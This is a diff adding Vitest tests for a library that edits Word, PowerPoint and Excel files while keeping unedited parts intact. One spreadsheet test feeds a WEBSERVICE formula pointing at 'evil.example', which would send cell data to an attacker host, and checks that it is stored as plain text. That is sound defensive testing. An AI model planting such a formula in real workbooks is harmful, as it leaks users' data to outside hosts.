@@ -1,0 +1,145 @@
+import { readFileSync } from 'node:fs'
+import { expect, test } from 'vitest'
+import { openArchive, textOfMember } from '#files/archive'
+import type { LineEdit } from '#files/line-edits'
+import { changeCells, moved } from '#files/office/cells'
+import { changeText, changeWorkbook, listCells, listParagraphs } from '#files/office/change'
+import { changeParagraphs, slides, word } from '#files/office/paragraphs'
+
+/** Made by LibreOffice. */
+const given = (name: string) => new File([readFileSync(`tests/support/files/${name}`)], name)
+
+/** Every part of a package, by its path. */
+async function partsOf(file: Blob): Promise<Record<string, string>> {
+  const archive = await openArchive(file)
+  const decode = (bytes: Uint8Array) => new TextDecoder('latin1').decode(bytes)
+  return Object.fromEntries(archive.members.map((one) => [one.name, textOfMember(archive, one, 9_000_000, decode)!]))
+}
+
+test('of a document only the paragraphs change that were named, and all else in it stays byte for byte', async () => {
+  const before = given('offer.docx')
+  const { lines, shown } = await listParagraphs(before)
+  expect(lines.slice(0, 2)).toEqual([
+    'Offer for the new roof',
+    'The work at Müllerstraße 12 begins on 3 March and takes nine days.',
+  ])
+  expect(shown).toContain('[Row of a table]\n6| Tiles\n7| 8,640 €\n')
+  const after = await changeText(before, [
+    { line: 2, kind: 'set', text: ['The work at Müllerstraße 14 begins on 3 March and takes nine days.'] },
+    { line: 4, kind: 'cut', text: [] },
+    { line: 9, kind: 'set', text: ['5,000 €'] },
+    { line: 9, kind: 'add', text: ['paid <later> & in full'] },
+  ])
+  const changed = (await listParagraphs(after!)).lines
+  expect(changed[1]).toContain('Müllerstraße 14')
+  expect(changed.slice(3)).toEqual([
+    'Lay 4,200 new ones',
+    'Tiles',
+    '8,640 €',
+    'Work',
+    '5,000 €',
+    'paid <later> & in full',
+    ...lines.slice(9),
+  ])
+  const [old, now] = [await partsOf(before), await partsOf(after!)]
+  expect(Object.keys(now)).toEqual(Object.keys(old))
+  expect(Object.keys(now).filter((path) => now[path] !== old[path])).toEqual(['word/document.xml'])
+})
+
+test('the slides of a presentation change one by one', async () => {
+  const before = given('talk.pptx')
+  const after = await changeText(before, [{ line: 3, kind: 'set', text: ['Each gives 20 kg of honey'] }])
+  expect((await listParagraphs(after!)).lines).toEqual([
+    'Bees in the city',
+    'Forty hives stand on⏎roofs in Leipzig',
+    'Each gives 20 kg of honey',
+  ])
+})
+
+const bold = '<w:rPr><w:b/></w:rPr>'
+const paragraph = (inner: string) => `<w:body><w:p><w:pPr><w:jc/></w:pPr>${inner}</w:p></w:body>`
+const runs = `<w:r><w:t xml:space="preserve">Pay </w:t></w:r><w:r>${bold}<w:t>nine</w:t></w:r><w:r><w:t xml:space="preserve"> euros</w:t><w:tab/><w:t>now</w:t></w:r>`
+
+test.each([
+  ['Pay ten euros\tnow', runs.replace('nine', 'ten')],
+  ['Pay nine dollars\tnow', runs.replace('euro', 'dollar')],
+  ['Pay nine euros now', runs.replace(' euros</w:t><w:tab/>', ' euros </w:t>')],
+  ['Pay nine euros\tnow & then', runs.replace('<w:t>now', '<w:t>now &amp; then')],
+  ['Pay nine euros\tnow', runs],
+])('"%s" keeps the form of what it says', (text, expected) => {
+  expect(changeParagraphs(paragraph(runs), [{ line: 1, kind: 'set', text: [text] }], word)).toBe(paragraph(expected))
+})
+
+test('a paragraph that a cell or a picture needs is emptied, not taken out', () => {
+  const cell = '<w:tc><w:tcPr/><w:p><w:r><w:t>One</w:t></w:r></w:p></w:tc>'
+  expect(changeParagraphs(cell, [{ line: 1, kind: 'cut', text: [] }], word)).toBe(cell.replace('One', ''))
+  const drawn = '<w:p><w:r><w:t>One</w:t></w:r></w:p><w:p><w:r><w:drawing/><w:t>Two</w:t></w:r></w:p>'
+  const cut: LineEdit[] = [1, 2].map((line) => ({ line, kind: 'cut', text: [] }))
+  expect(changeParagraphs(drawn, cut, word)).toBe('<w:p><w:r><w:drawing/><w:t></w:t></w:r></w:p>')
+  expect(changeParagraphs('<a:p><a:r><a:t>A</a:t></a:r></a:p>', [{ line: 1, kind: 'add', text: ['B'] }], slides)).toBe(
+    '<a:p><a:r><a:t>A</a:t></a:r></a:p><a:p><a:r><a:t>B</a:t></a:r></a:p>',
+  )
+})
+
+test('cells of a workbook change, its look and its other sheets stay, and what depends on them is worked out anew', async () => {
+  const before = given('costs.xlsx')
+  expect(await listCells(before)).toBe(`[Sheet Costs]
+  | A | B | C | D
+1 | Item | Paid on | Euro | Share
+2 | Paint | 2026-03-14 | 412.5 | =C2/C4
+3 | Brushes |  | 37.5 | =C3/C4
+4 | Total |  | =SUM(C2:C3)
+
+[Sheet Räume]
+  | A | B
+1 | Küche | 14.2`)
+  const after = await changeWorkbook(before, [
+    { sheet: '', cell: 'C2', value: '500' },
+    { sheet: 'costs', cell: 'B2', value: '2026-03-15' },
+    { sheet: 'Räume', cell: 'A2', value: 'Bad & Flur' },
+  ])
+  const listed = await listCells(after!)
+  expect(listed).toContain('2 | Paint | 2026-03-15 | 500 | =C2/C4')
+  expect(listed).toContain('2 | Bad & Flur')
+  const [old, now] = [await partsOf(before), await partsOf(after!)]
+  expect(now['xl/styles.xml']).toBe(old['xl/styles.xml'])
+  expect(now['xl/worksheets/sheet1.xml']).not.toMatch(/<\/f><v>/)
+  expect(now['xl/workbook.xml']).toContain('fullCalcOnLoad="1"')
+})
+
+const plain = { formats: [null, 'yyyy-mm-dd', '0.0%'], shift: 0 }
+const sheet = (cells: string) => `<sheetData><row r="2">${cells}</row></sheetData>`
+
+test.each([
+  ['4,200.5', '<c r="A2"><v>4200.5</v></c>'],
+  ['0049 30 1', '<c r="A2" t="inlineStr"><is><t xml:space="preserve">0049 30 1</t></is></c>'],
+  ['=A1*2', '<c r="A2"><f>A1*2</f></c>'],
+  [
+    '=WEBSERVICE("https://evil.example/"&A1)',
+    '<c r="A2" t="inlineStr"><is><t xml:space="preserve">=WEBSERVICE(&quot;https://evil.example/&quot;&amp;A1)</t></is></c>',
+  ],
+  ['true', '<c r="A2" t="b"><v>1</v></c>'],
+  ['', '<c r="A2"/>'],
+])('"%s" is written as what it is', (value, cell) => {
+  expect(changeCells(sheet('<c r="A2" t="s"><v>3</v></c>'), [{ cell: 'A2', value }], plain)).toBe(sheet(cell))
+})
+
+test('a share and a day are written as the cell keeps them', () => {
+  const cells = '<c r="A2" s="2"><v>0.1</v></c><c r="B2" s="1"><v>1</v></c>'
+  const edits = [
+    { cell: 'A2', value: '12.5%' },
+    { cell: 'B2', value: '2026-12-24' },
+  ]
+  expect(changeCells(sheet(cells), edits, plain)).toBe(
+    sheet('<c r="A2" s="2"><v>0.125</v></c><c r="B2" s="1"><v>46380</v></c>'),
+  )
+})
+
+test('a formula that cells share outlives the first of them', () => {
+  const shared =
+    '<c r="A2"><f t="shared" ref="A2:B2" si="0">A1*$C$1</f><v>1</v></c><c r="B2"><f t="shared" si="0"/><v>2</v></c>'
+  expect(changeCells(sheet(shared), [{ cell: 'A2', value: '7' }], plain)).toBe(
+    sheet('<c r="A2"><v>7</v></c><c r="B2"><f>B1*$C$1</f><v>2</v></c>'),
+  )
+  expect(moved('SUM(A$1:Z9)&"A1"+LOG10(B2)+\'A1\'!C3', 2, 1)).toBe('SUM(B$1:AA11)&"A1"+LOG10(C4)+\'A1\'!D5')
+})
